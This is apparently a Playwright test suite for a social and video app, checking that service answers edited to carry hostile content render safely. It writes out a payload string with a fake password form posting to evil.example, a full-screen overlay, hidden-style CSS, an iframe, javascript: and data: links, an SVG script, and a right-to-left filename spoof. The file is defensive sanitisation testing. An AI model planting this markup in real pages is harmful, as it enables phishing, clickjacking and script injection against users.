// Hostile answers from the services, through each screen that shows their HTML or text: nothing of the
// payload can take input, cover the app, restyle it or leave it; names read as sent; long words stay in
// their cards. The services answer with their own data, edited to carry the payloads.
import type { Locator, Page } from '@playwright/test';
import { test, expect, RUTH, type Control } from './support/fixtures';
import { back, box, busCall, recordOpened, shownView as view, ionPageOf as screen, sheetValue, sideBar, tab } from './support/app';

/** A right-to-left override that would show "evil.exe" as "exe.live". */
const RTL = '\u202Eevil.exe\u202C';
const LONG = 'w'.repeat(20000);
const HOSTILE_HTML = [
  '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Your password"><button type="submit">Sign in again</button></form>',
  '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:red">covered</div>',
  '<style>/*evil-style*/ ion-tab-bar, .tz-tabbar, button { display: none !important }</style>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<a href="javascript:window.__probe=1">script link</a> <a href="data:text/html,<script>parent.__probe=2</script>">data link</a>',
  '<svg><script>window.__probe=3</script></svg>',
  '<p>Read <a href="https://example.org/hostile">the site</a>.</p>',
  `<p>${'h'.repeat(20000)}</p>`,
].join('');

/** A record of the services' answers. */
type Answer = Record<string, unknown>;

/** The services' own answer at `url` (a list of records unless told), edited, served in its place. */
async function serveEdited<T = Answer[]>(control: Control, url: string, edit: (answer: T) => unknown, method = 'GET') {
  const answer = (await (await fetch(url, { method, headers: { authorization: `Bearer ${RUTH.token}` } })).json()) as T;
  await control.fail(new URL(url).pathname, { status: 200, body: JSON.stringify(edit(answer)) });
}


/** The element's box lies across its card's width, not beyond it, nor beyond the screen. */
async function staysInside(el: Locator, card: Locator) {
  const e = await box(el);
  const c = await box(card);
  expect(e.x).toBeGreaterThanOrEqual(c.x - 1);
  expect(e.x + e.width).toBeLessThanOrEqual(c.x + c.width + 1);
  expect(e.x + e.width).toBeLessThanOrEqual(el.page().viewportSize()!.width + 1);
}

/** Nothing of the HTML payload that takes input, covers, restyles, frames or runs is in the page. */
async function noHostileMarkup(page: Page) {
  await expect(
    page.locator('form[action], input[type="password"], iframe[src*="evil"], object, embed, svg script, [style*="99999"]'),
  ).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Sign in again', exact: true })).toHaveCount(0);
  const styled = await page.evaluate(() => [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('evil-style')));
  expect(styled).toBe(false);
  expect(await page.evaluate(() => window.__probe)).toBeUndefined();
}

/** The payload's script and data links are text; its web link opens outside, and the page stays. */
async function linksStayOutside(page: Page, within: Locator) {
  const url = page.url();
  await expect(within.locator('a', { hasText: /^(script|data) link$/ })).toHaveCount(2);
  await expect(within.locator('a[href]', { hasText: /^(script|data) link$/ })).toHaveCount(0);
  await within.getByRole('link', { name: 'the site' }).first().click();
  await expect.poll(() => page.evaluate(() => window.__opened)).toEqual(['https://example.org/hostile']);
  expect(page.url()).toBe(url);
  expect(await page.evaluate(() => window.__probe)).toBeUndefined();
}


test('the home feed: posts, their comments, stories and the side bar greeting', async ({ page, openApp, control, stack }) => {
  await serveEdited(control, `${stack.node}posts/${RUTH.id}`, (list) => {
    Object.assign(list[0], { name: RTL, body: HOSTILE_HTML });
    Object.assign(list[1], { name: LONG });
    return list;
  });
  await serveEdited(control, `${stack.node}comments/40/1`, (list) => {
    Object.assign(list[0], { fullname: RTL, comment: LONG });
    Object.assign(list[1], { fullname: LONG });
    return list;
  });
  await serveEdited(control, `${stack.node}stories/${RUTH.id}`, (list) => {
    for (const s of list) if (s.posted_by === 21) Object.assign(s, { name: RTL, surname: LONG, body: LONG });
    return list;
  });
  await serveEdited<{ success: Answer }>(control, `${stack.repo}details`, (answer) => ({ success: { ...answer.success, name: RTL } }), 'POST');
  await recordOpened(page);
  await openApp(page, { prefs: { usertoken: RUTH.token } });

  const feed = page.locator('[data-widget="PostsWidget"]');
  const first = feed.locator('[data-post-id="40"]');
  await expect(first).toBeVisible({ timeout: 15000 });
  await noHostileMarkup(page);
  await expect(first.locator('.tz-post-name')).toHaveText('evil.exe');
  await staysInside(first.locator('.tz-post-body p').last(), first);
  await staysInside(feed.locator('[data-post-id="41"] .tz-post-name bdi'), feed.locator('[data-post-id="41"]'));
  await linksStayOutside(page, first);
  // The card's own buttons are not covered.
  await first.getByRole('button', { name: /^LIKE/ }).click();
  await expect(first.locator('[data-liked]')).toHaveAttribute('data-liked', '1');

  // The comments sheet.
  await first.getByRole('button', { name: /^COMMENT/ }).click();
  const sheet = page.locator('[data-page="CommentsPage"]');
  const rows = sheet.getByRole('listitem');
  await expect(rows).toHaveCount(3);
  await expect(rows.nth(0).locator('.tz-comment-name')).toHaveText('evil.exe');
  await staysInside(rows.nth(0).locator('.tz-comment-body bdi'), rows.nth(0));
  await staysInside(rows.nth(1).locator('.tz-comment-name bdi'), rows.nth(1));
  await sheet.getByRole('textbox', { name: 'Type your comment...' }).click();
  await page.locator('ion-modal.tz-comments-sheet ion-backdrop').click({ position: { x: 100, y: 40 } });
  await expect(sheet).toHaveCount(0);

  // The stories strip and the player's header and caption.
  const strip = page.locator('[data-widget="StoriesWidget"]');
  const group = strip.locator('.tz-stories-list').getByRole('button').nth(1);
  await expect(group).toHaveAccessibleName(`evil.exe ${LONG}`);
  await expect(group.locator('.tz-story-name').first()).toHaveText('evil.exe');
  await staysInside(group.locator('.tz-story-name').last(), group);
  await group.click();
  const shown = page.locator('[data-page="StoriesPlayerClean"] .swiper-slide-active');
  const header = shown.locator('.tz-player-header');
  await expect(header.locator('.tz-player-name')).toHaveText('evil.exe');
  await staysInside(header.locator('.tz-player-surname'), shown);
  const caption = shown.locator('[data-caption]');
  const c = await box(caption);
  const h = await box(shown.locator('.tz-story-progress'));
  expect(c.y).toBeGreaterThanOrEqual(h.y + h.height);
  await staysInside(caption, shown);
  expect(await caption.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true);
  await expect(page.locator('[data-page="StoriesPlayerClean"]')).toHaveCount(0, { timeout: 20000 });

  // The side bar's greeting.
  await view(page).getByRole('button', { name: 'Side bar' }).click();
  await expect(page.locator('[data-page="SideBar"] .tz-sidebar-hi')).toHaveText('Hi, evil.exe');
});

/** A pushed page, once its transition has brought it to rest. */
async function arrived(page: Page, name: string) {
  const at = async () => Math.round((await box(page.locator(`[data-page="${name}"]`))).x);
  await expect
    .poll(async () => {
      const x = await at();
      await page.waitForTimeout(150);
      return x === 0 && (await at()) === 0;
    })
    .toBe(true);
  return screen(page, name);
}

test('books: the list, a book\'s details and its daily page', async ({ page, openApp, control, stack }) => {
  await serveEdited(control, `${stack.node}books/loaddata`, (list) => {
    Object.assign(list[0], { title: RTL, intro: HOSTILE_HTML, desc: HOSTILE_HTML });
    Object.assign(list[1], { title: LONG });
    return list;
  });
  await serveEdited(control, `${stack.node}getbookdates/1`, (pages) => {
    Object.assign(pages[0], { title: LONG, intro: HOSTILE_HTML, body: HOSTILE_HTML });
    return pages;
  });
  await recordOpened(page);
  await openApp(page, { prefs: { usertoken: RUTH.token } });
  await tab(page, 'Library').click();
  await view(page).getByRole('button', { name: 'Dawn Beacon' }).click();

  const list = await arrived(page, 'BooksView');
  const tile = list.locator('[data-book-id="1"]');
  await expect(tile).toBeVisible();
  await noHostileMarkup(page);
  await expect(tile.locator('.tz-booktab-title')).toHaveText('evil.exe');
  await staysInside(list.locator('[data-book-id="2"] .tz-booktab-title bdi'), list.locator('[data-book-id="2"]'));
  await staysInside(tile.locator('.tz-booktab-intro p').last(), tile);
  // A link of the intro opens outside and does not open the book.
  await linksStayOutside(page, tile);
  await expect(screen(page, 'BookDetails')).toHaveCount(0);
  // The other tiles still take a tap.
  await list.locator('[data-book-id="3"]').click();
  await expect(screen(page, 'BookDetails').locator('ion-title')).toHaveText('Coming Soon');
  await back(page);
  await expect(screen(page, 'BookDetails')).toHaveCount(0);

  await tile.click();
  const details = await arrived(page, 'BookDetails');
  await expect(details.locator('ion-title')).toHaveText('evil.exe');
  await noHostileMarkup(page);
  const desc = details.locator('.tz-bookdetails-desc');
  await staysInside(desc.locator('.tz-html p').last(), desc);
  await page.evaluate(() => (window.__opened = []));
  await linksStayOutside(page, desc);

  await details.getByRole('button', { name: 'READ BOOK' }).click();
  const calendar = await arrived(page, 'BookCalendar');
  await calendar.locator('[data-calendar="month"] [data-date="2020-08-03"]').click();
  const sections = calendar.locator('[data-widget="BookSections"]');
  await expect(sections).toBeVisible();
  await noHostileMarkup(page);
  await staysInside(sections.locator('.tz-sections-body p').last(), sections);
  await staysInside(sections.locator('.tz-sections-intro p').last(), sections);
  await page.evaluate(() => (window.__opened = []));
  await linksStayOutside(page, sections.locator('.tz-sections-body'));
  // The panel's own control still takes the tap.
  await sections.getByRole('button', { name: 'CLOSE' }).click();
  await expect(sections.getByRole('button', { name: 'EXPAND' })).toBeVisible();
});

test('videos: a list\'s cards, the panel\'s details and up next, and Glimmo', async ({ page, openApp, control, stack, flavour }) => {
  const hostileVideo = (v: Answer, i: number) =>
    i === 0 ? Object.assign(v, { name: RTL, title: LONG, body: HOSTILE_HTML }) : i === 1 ? Object.assign(v, { title: RTL, name: LONG }) : v;
  await serveEdited(control, `${stack.node}music/loaddata`, (list) => list.map(hostileVideo));
  await serveEdited(control, `${stack.node}music/loaddataskip/21`, (list) => list.map(hostileVideo));
  for (const row of ['videos/latest', 'videos/featured', 'videos/loaddata'])
    await serveEdited(control, `${stack.node}${row}`, (list) => list.map(hostileVideo));
  await recordOpened(page);
  await openApp(page, { prefs: { usertoken: RUTH.token } });
  await tab(page, 'Library').click();
  await view(page).getByRole('button', { name: 'Music Videos', exact: true }).click();

  const list = page.locator('[data-page="VideoLibrary"]');
  await arrived(page, 'VideoLibrary');
  const cards = list.locator('.tz-vcard');
  await noHostileMarkup(page);
  await expect(cards.nth(0).locator('.tz-vcard-name')).toHaveText('evil.exe');
  await expect(cards.nth(1).locator('.tz-vcard-title')).toHaveText('evil.exe');
  await staysInside(cards.nth(0).locator('.tz-vcard-title'), cards.nth(0));
  await staysInside(cards.nth(0).locator('.tz-vcard-body p').last(), cards.nth(0));
  await staysInside(cards.nth(1).locator('.tz-vcard-name'), cards.nth(1));
  // A link of a card opens outside and plays nothing.
  await linksStayOutside(page, cards.nth(0));
  const panel = page.locator('[data-player="VideoPlayerContainer"]');
  await expect(panel).toHaveCount(0);

  await cards.nth(0).locator('.tz-vcard-cover').click();
  // On iOS each video has a page of its own; on Android one panel in the sheet.
  const shownPanel = panel.last();
  await expect(shownPanel).toHaveAttribute('data-playing', 'true');
  const details = shownPanel.locator('[data-details]');
  await expect(details.locator('.tz-vp-uploader').first()).toHaveText('evil.exe');
  await noHostileMarkup(page);
  await staysInside(details.locator('.tz-vp-title'), details);
  await staysInside(details.locator('.tz-vp-body p').last(), details);
  await page.evaluate(() => (window.__opened = []));
  await linksStayOutside(page, details.locator('.tz-vp-body'));
  const upnext = details.locator('[data-upnext] [role="listitem"]');
  await expect(upnext.nth(1).locator('.tz-vp-cardtitle')).toHaveText('evil.exe');
  await expect(upnext.nth(1).getByRole('button')).toHaveAccessibleName('evil.exe');
  await staysInside(upnext.nth(0).locator('.tz-vp-cardtitle'), upnext.nth(0));
  await staysInside(upnext.nth(1).locator('.tz-vp-uploader bdi'), upnext.nth(1));
  // The panel's own controls take their taps: up next plays the next one.
  const next = (await upnext.nth(2).locator('.tz-vp-cardtitle').textContent())!;
  await upnext.nth(2).getByRole('button').click();
  await expect(page.locator('[data-details] .tz-vp-title').filter({ hasText: next }).last()).toBeVisible();
  if (flavour === 'ios') {
    for (const left of [1, 0]) {
      await page.locator('[data-page="CupertinoHolder"]').last().locator('xpath=..').locator('ion-back-button').first().click();
      await expect(panel).toHaveCount(left);
    }
  } else {
    await busCall(page, 'closeplayer');
    await expect.poll(() => sheetValue(page)).toBe(0);
  }
  await list.locator('xpath=..').locator('ion-back-button').first().click();
  await expect(list).toHaveCount(0);

  await view(page).getByRole('button', { name: 'Glimmo', exact: true }).click();
  const glimmo = await arrived(page, 'LibraryView');
  await noHostileMarkup(page);
  for (const row of ['latest', 'featured', 'all']) await expect(glimmo.locator(`[data-row="${row}"] > button`).first()).toBeVisible();
  await expect(glimmo.locator('[data-row="featured"] .tz-glimmo-name').first()).toHaveText('evil.exe');
  await expect(glimmo.locator('[data-row="all"] .tz-glimmo-wide-title').nth(1)).toHaveText('evil.exe');
  const large = glimmo.locator('[data-row="all"] > button').first();
  await staysInside(large.locator('.tz-glimmo-wide-title'), large);
  const wide = glimmo.locator('[data-row="featured"] > button').first();
  await staysInside(wide.locator('.tz-glimmo-wide-body p').last(), wide);
  await page.evaluate(() => (window.__opened = []));
  await linksStayOutside(page, wide);
});

test('people: search, notifications, friends and followers\' posts', async ({ page, openApp, control, stack }) => {
  await serveEdited(control, `${stack.node}search/${RUTH.id}`, (list) => {
    Object.assign(list[3], { name: RTL, surname: 'Phiri', email: LONG });
    return list;
  });
  for (const url of [`${stack.node}notifications/show/${RUTH.id}`, `${stack.repo}notifications/${RUTH.id}`])
    await serveEdited(control, url, (list) => {
      Object.assign(list[0], { title: RTL, body: LONG });
      Object.assign(list[1], { title: LONG });
      return list;
    });
  for (const url of [`${stack.node}requests/notifications/${RUTH.id}`, `${stack.node}followers/notifications/${RUTH.id}`])
    await serveEdited(control, url, (list) => {
      Object.assign(list[0], { name: RTL, surname: LONG });
      return list;
    });
  await serveEdited(control, `${stack.node}followerspost/loaddata`, (list) => {
    Object.assign(list[0], { name: RTL });
    Object.assign(list[1], { name: LONG });
    return list;
  });
  await openApp(page, { prefs: { usertoken: RUTH.token } });
  await expect(page.locator('[data-page="HomePageStateless"]')).toBeVisible();

  // Search.
  await view(page).getByRole('button', { name: 'Search' }).click();
  const field = page.getByPlaceholder('Enter search...');
  await field.click();
  await field.pressSequentially('phiri');
  const person = page.locator('[data-page="SearchPage"] .tz-person-row');
  await expect(person).toHaveCount(1);
  await expect(person.locator('.tz-person-name')).toHaveText('evil.exe Phiri');
  await staysInside(person.locator('.tz-person-address'), person);
  await person.getByRole('button', { name: 'Send Request' }).click();
  await expect(person.getByRole('button', { name: 'Cancel Request' })).toBeVisible();
  await back(page);
  await expect(page.locator('[data-page="SearchPage"]')).toBeHidden();

  // Notifications.
  await view(page).getByRole('button', { name: 'Notifications', exact: true }).click();
  const notes = await arrived(page, 'Notifications');
  const rows = notes.locator('.tz-note-row');
  await expect(rows.first().locator('.tz-note-title')).toHaveText('evil.exe');
  await staysInside(rows.nth(1).locator('.tz-note-title'), rows.nth(1));
  await rows.first().getByRole('button').first().click();
  await expect(rows.first()).toHaveAttribute('data-open', 'true');
  await staysInside(rows.first().locator('.tz-note-body'), rows.first());
  await back(page);
  await expect(page.locator('[data-page="Notifications"]')).toHaveCount(0);

  // Friends, from the side bar.
  await view(page).getByRole('button', { name: 'Side bar' }).click();
  await sideBar(page).getByRole('button', { name: 'Friends', exact: true }).click();
  const friends = await arrived(page, 'Follows');
  for (const tab of ['Requests', 'Friends']) {
    await friends.getByRole('tab', { name: tab }).click();
    const row = friends.locator('.tz-friend-row').first();
    await expect(row.locator('.tz-friend-line')).toContainText('evil.exe w');
    // The tab's page slides in: measure once it has arrived.
    const tabPage = friends.locator(`.tz-friend-page[data-page-tab="${tab.toLowerCase()}"]`);
    await expect.poll(async () => Math.round((await tabPage.boundingBox())?.x ?? -1)).toBe(0);
    await staysInside(row.locator('.tz-friend-line bdi'), row);
    await expect(row.getByRole('button').last()).toBeVisible();
  }
  await friends.getByRole('button', { name: 'UNFRIEND' }).first().click();
  await expect(friends.locator('.tz-friend-row')).toHaveCount(0);
  await back(page);
  await expect(page.locator('[data-page="Follows"]')).toHaveCount(0);

  // Followers' posts, from the library.
  await page.evaluate(() => document.querySelector<HTMLIonMenuElement>('ion-menu[side="end"]')!.close());
  await tab(page, 'Library').click();
  await view(page).getByRole('button', { name: "Followers' posts", exact: true }).click();
  const posts = (await arrived(page, 'FollowersPosts')).locator('.tz-fpost');
  await expect(posts.first().locator('.tz-fpost-name')).toHaveText('evil.exe');
  await expect(posts.first().getByRole('button').first()).toHaveAccessibleName('evil.exe');
  await staysInside(posts.nth(1).locator('.tz-fpost-name bdi'), posts.nth(1));
  await expect(posts.nth(1).getByRole('button', { name: 'DOWNLOAD' })).toBeVisible();
});
